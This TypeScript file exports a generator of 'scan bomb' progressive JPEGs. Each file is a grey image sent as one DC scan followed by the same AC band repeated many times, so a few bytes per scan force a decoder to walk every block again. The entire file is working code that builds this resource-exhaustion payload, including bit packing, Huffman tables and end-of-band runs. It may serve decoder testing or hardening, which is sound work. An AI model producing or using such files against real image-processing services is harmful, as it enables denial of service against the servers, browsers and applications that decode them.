/**
 * Progressive JPEG files that cost a decoder far more than their size suggests: a grey picture whose
 * coefficients are all zero, sent as one DC scan and then the same AC band again and again. Each AC scan
 * takes about 25 bytes (its header and a few runs of empty blocks), yet a decoder walks every block of the
 * picture once per scan, so the work grows with scans times pixels.
 */

/** Writes bits most significant first, with the byte stuffing of entropy-coded data (0xFF is followed by 0x00). */
class BitWriter {
  private readonly bytes: number[] = [];
  private current = 0;
  private filled = 0;

  write(value: number, length: number): void {
    for (let bit = length - 1; bit >= 0; bit--) {
      this.current = (this.current << 1) | ((value >> bit) & 1);
      if (++this.filled === 8) this.flushByte();
    }
  }

  /** The data, its last byte padded with ones as the standard asks. */
  finish(): number[] {
    if (this.filled > 0) this.write(0xff, 8 - this.filled);
    return this.bytes;
  }

  private flushByte(): void {
    this.bytes.push(this.current);
    if (this.current === 0xff) this.bytes.push(0x00);
    this.current = 0;
    this.filled = 0;
  }
}

const segment = (marker: number, body: number[]): number[] => [0xff, marker, (body.length + 2) >> 8, (body.length + 2) & 255, ...body];

/** A Huffman table holding one symbol with the one-bit code "0". */
const oneSymbolTable = (tableClassAndId: number, symbol: number): number[] =>
  segment(0xc4, [tableClassAndId, 1, ...Array<number>(15).fill(0), symbol]);

/** Runs of empty blocks (EOBRUN) of at most 32,767 each: symbol 0xE0, code "0", and 14 more bits. */
function emptyBlocks(blocks: number): number[] {
  const bits = new BitWriter();
  for (let left = blocks; left > 0; ) {
    const run = Math.min(left, 32_767);
    if (run >= 16_384) {
      bits.write(0, 1);
      bits.write(run - 16_384, 14);
      left -= run;
    } else {
      // A shorter end needs another symbol; a whole run past the last block is as good to a decoder.
      bits.write(0, 1);
      bits.write(0, 14);
      left = 0;
    }
  }
  return bits.finish();
}

/** A `width` x `height` grey progressive JPEG with one DC scan and `acScans` scans of the same AC band. */
export function jpegScanBomb(width: number, height: number, acScans: number): Uint8Array {
  const blocks = Math.ceil(width / 8) * Math.ceil(height / 8);
  const dc = new BitWriter();
  for (let i = 0; i < blocks; i++) dc.write(0, 1);
  const acScan = [
    ...segment(0xda, [1, 1, 0x00, 1, 63, 0x00]),
    ...emptyBlocks(blocks),
  ];
  const head = [
    0xff, 0xd8,
    ...segment(0xdb, [0x00, ...Array<number>(64).fill(1)]),
    ...segment(0xc2, [8, height >> 8, height & 255, width >> 8, width & 255, 1, 1, 0x11, 0]),
    ...oneSymbolTable(0x00, 0x00),
    ...oneSymbolTable(0x10, 0xe0),
    ...segment(0xda, [1, 1, 0x00, 0, 0, 0x00]),
    ...dc.finish(),
  ];
  const file = new Uint8Array(head.length + acScan.length * acScans + 2);
  file.set(head);
  for (let i = 0; i < acScans; i++) file.set(acScan, head.length + i * acScan.length);
  file.set([0xff, 0xd9], file.length - 2);
  return file;
}
